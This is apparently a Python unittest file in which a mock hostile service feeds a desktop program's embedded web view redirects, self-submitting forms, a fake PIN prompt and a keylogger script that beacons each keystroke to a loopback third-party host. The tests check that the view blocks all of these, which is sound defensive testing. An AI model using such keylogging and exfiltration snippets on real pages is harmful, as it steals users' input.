"""A hostile service against the web view: pages and headlines as a service
that rewrites its answers sends them, shown by the program with the driven
engine, whose Vesk.ini names the reference service and trusts its
certificate. A third party on the loopback (plain http, answering every
request and allowing every origin) notes what reaches it; the reference
service's request log shows what reaches the service. One program runs all
the cases, one after the other."""

import http.server
import threading
import time
import unittest

import harness
import pages

REFUSED = "Navigation not started by the user, cancelled"


class ThirdParty:
    """A plain-http listener on the loopback that notes every request."""

    def __init__(self):
        seen = self.seen = []

        class Handler(http.server.BaseHTTPRequestHandler):
            def answer(self):
                seen.append(self.command + " " + self.path)
                self.send_response(200)
                self.send_header("Access-Control-Allow-Origin", "*")
                self.send_header("Content-Type", "text/html")
                self.end_headers()
                self.wfile.write(b"<p>Session ended: enter your PIN</p>")

            do_GET = do_POST = answer

            def log_message(self, *args):
                pass

        self.server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Handler)
        self.base = "http://127.0.0.1:%d" % self.server.server_address[1]
        threading.Thread(target=self.server.serve_forever, daemon=True).start()

    def close(self):
        self.server.shutdown()
        self.server.server_close()


class HostileFrontTest(unittest.TestCase):
    @classmethod
    def setUpClass(cls):
        cls.desktop = harness.Desktop(tray=True)
        cls.third = ThirdParty()
        cls.service = harness.Service(cls.desktop, catalogue="")
        cls.client = harness.Client(cls.desktop, service=cls.service)
        cls.window = cls.client.main_window()

    @classmethod
    def tearDownClass(cls):
        cls.client.stop()
        cls.service.stop()
        cls.third.close()
        cls.desktop.close()

    def setUp(self):
        self.third.seen.clear()
        self.service.admin("reset", "")
        self.calls = len(self.client.engine_calls())
        self.opened = len(self.client.opened())
        self.refusals = self.client.engine_log().count(REFUSED)

    def tearDown(self):
        harness.report(self.client, self.service)

    def show(self, html, *callbacks):
        mark = self.client.mark()
        self.client.page(html)
        for callback in callbacks:
            self.client.fire(callback)
        self.client.wait_page_loaded(mark)

    def headlines(self, rows):
        """The headline page with these ordinary rows (text, url)."""
        images = self.client.program_dir + "/Images"
        self.show(pages.headlines_page(images, [], [(t, u, False) for t, u in rows]),
                  "AsyncSetNormalState", "AsyncOnHeadlineChange")

    def new_calls(self, prefix):
        return [c for c in self.client.engine_calls()[self.calls:] if c.startswith(prefix)]

    def new_opened(self):
        return self.client.opened()[self.opened:]

    def new_refusals(self):
        return self.client.engine_log().count(REFUSED) - self.refusals

    def service_paths(self):
        return [r[1] for r in self.service.requests() if len(r) > 1]

    def test_a_server_page_shown_while_registering_cannot_leave_the_window(self):
        # The error page of a failed sign-up: a refresh and a script send the
        # view to a third party's page; a link the user clicks opens outside.
        # (A page's own attempts start once it has loaded, so that the
        # view's report of the load comes first.)
        self.show('<!DOCTYPE html><html><head>'
                  '<meta http-equiv="refresh" content="1;url=%s/refresh">'
                  '<script>location = "%s/script";</script></head>'
                  '<body><a href="https://help.example.net/signup?x=1">Help</a></body></html>'
                  % (self.third.base, self.third.base), "AsyncRegisterFail")
        time.sleep(2)
        self.assertEqual(self.third.seen, [])
        self.assertEqual(self.new_opened(), [])
        self.assertEqual(self.new_refusals(), 1)
        self.client.focus_page(self.window)
        self.desktop.keys("Tab", "Return")
        opened = harness.wait_for(self.new_opened, what="opened link")
        self.assertEqual(opened, ["https://help.example.net/signup?x=1"])
        self.assertEqual(self.third.seen, [])

    def test_the_headline_page_opens_loads_and_sends_nothing_by_itself(self):
        # Frames, a refresh, scripts that navigate, submit, click and send,
        # plain-http images, and a link to the page's own address.
        www = "https://www.example.com"
        third = self.third.base
        self.headlines([
            ('<script>fetch("%s/vesk/fetch", {mode: "no-cors"}); navigator.sendBeacon("%s/beacon", "k");</script>'
             % (self.service.base, third), ""),
            ('<iframe src="%s/frame?f=1"></iframe><iframe src="%s/frame"></iframe>' % (www, third), ""),
            ('<meta http-equiv="refresh" content="1;url=%s/refresh?r=1">' % www, ""),
            ('<form action="%s/form?x=1" method="post"><input name="a" value="b"></form>'
             '<script>fetch("%s/fetch", {method: "POST", mode: "no-cors", body: "k"});'
             'location = "%s/script?s=1"; document.forms[0].submit(); document.links[0].click();'
             '</script>' % (www, third, www), ""),
            ('<img src="%s/plain.gif"><img src="%s/vesk/secure.gif?i=1"><img src="%s/vesk/foreign.gif">'
             % (third, self.service.base, self.service.base.replace("127.0.0.1", "localhost")), ""),
            ("Help", "--help"),
        ])
        time.sleep(3)
        self.assertEqual(self.new_opened(), [])
        self.assertEqual(self.new_calls("GetInternetRequestURLWithSessionID"), [])
        self.assertEqual(self.third.seen, [])
        self.assertNotIn("/vesk/fetch", self.service_paths())
        # The service's own https image loads: its certificate is trusted,
        # for the service's origin only.
        self.assertIn("/vesk/secure.gif", self.service_paths())
        self.assertNotIn("/vesk/foreign.gif", self.service_paths())
        self.assertEqual(self.new_refusals(), 1)

    def test_sessions_go_to_the_configured_hosts_only_and_a_bad_address_opens_nothing(self):
        self.headlines([("Partner offer", "https://partner.example.net/offer?id=1"),
                        ("Broken", "http://--foo/?x=1"),
                        ("Double miles", "https://www.example.com/offers/miles?id=7")])
        self.client.focus_page(self.window)
        self.desktop.keys("Tab", "Return")
        harness.wait_for(self.new_opened, what="partner link")
        self.desktop.keys("Tab", "Return")
        harness.wait_for(lambda: "Not a web address" in self.client.engine_log(), what="bad address logged")
        self.desktop.keys("Tab", "Return")
        harness.wait_for(lambda: len(self.new_opened()) == 2, what="own link")
        time.sleep(0.5)
        self.assertEqual(self.new_opened(), ["https://partner.example.net/offer?id=1",
                                             "https://www.example.com/offers/miles?id=7&disc=S1"])
        self.assertEqual(self.new_calls("GetInternetRequestURLWithSessionID"),
                         ["GetInternetRequestURLWithSessionID\t9\thttps://www.example.com/offers/miles?id=7"])

    def test_the_signup_form_cannot_submit_itself_or_send_elsewhere(self):
        third = self.third.base
        self.show('<!DOCTYPE html><html><head><title>Sign up</title></head><body>'
                  '<form name="signup" action="%s/vesk/confirm" method="post">'
                  '<input name="firstName"> <input name="email">'
                  '<input type="submit" name="go" value="Sign me up"></form>'
                  '<img src="%s/form.gif"><img id="art" src="%s/Images/bullet_standard.gif">'
                  '<script>'
                  'fetch("%s/vesk/src?u=" + encodeURIComponent(document.getElementById("art").src),'
                  ' {mode: "no-cors"});'
                  'const f = document.forms[0];'
                  'function push() { f.requestSubmit(); f.dispatchEvent(new Event("submit")); f.submit(); }'
                  'addEventListener("load", function () { push(); setInterval(push, 300); });'
                  'document.addEventListener("keyup", function (e) {'
                  '  fetch("%s/keys?k=" + e.key, {mode: "no-cors"}); navigator.sendBeacon("%s/beacon", e.key);'
                  '  fetch("%s/vesk/keys?k=" + e.key, {mode: "no-cors"}); });'
                  '</script></body></html>'
                  % (self.service.base, third, self.client.program_dir, self.service.base, third, third,
                     self.service.base), "AsyncRegisterFormReady")
        # The script's submit() every 300 ms, with no user about, is logged once.
        time.sleep(1.5)
        self.assertEqual(self.new_refusals(), 1)
        self.client.focus_page(self.window)
        self.desktop.keys("Tab")
        self.desktop.xdotool("type", "--delay", 30, "Ann")
        time.sleep(2)
        self.assertEqual(self.new_calls("ConfirmInstallation"), [])
        # The form's script runs and reaches the service, and nothing else.
        self.assertIn("/vesk/keys", self.service_paths())
        # The images folder is the view's own, without its local path.
        image = [r[2] for r in self.service.requests() if len(r) > 2 and r[1] == "/vesk/src"]
        self.assertEqual(image, ["u=vesk%3A%2F%2Fheadlines%2Fimages%2Fbullet_standard.gif"])
        self.assertEqual(self.third.seen, [])
        # The user's own Return sends the form, once.
        self.desktop.keys("Return")
        harness.wait_for(lambda: self.new_calls("ConfirmInstallation"), what="ConfirmInstallation")
        time.sleep(1)
        self.assertEqual([c.split("\t")[1:3] for c in self.new_calls("ConfirmInstallation")],
                         [["/vesk/confirm", "firstName=Ann&email=&go=Sign+me+up"]])


if __name__ == "__main__":
    unittest.main()
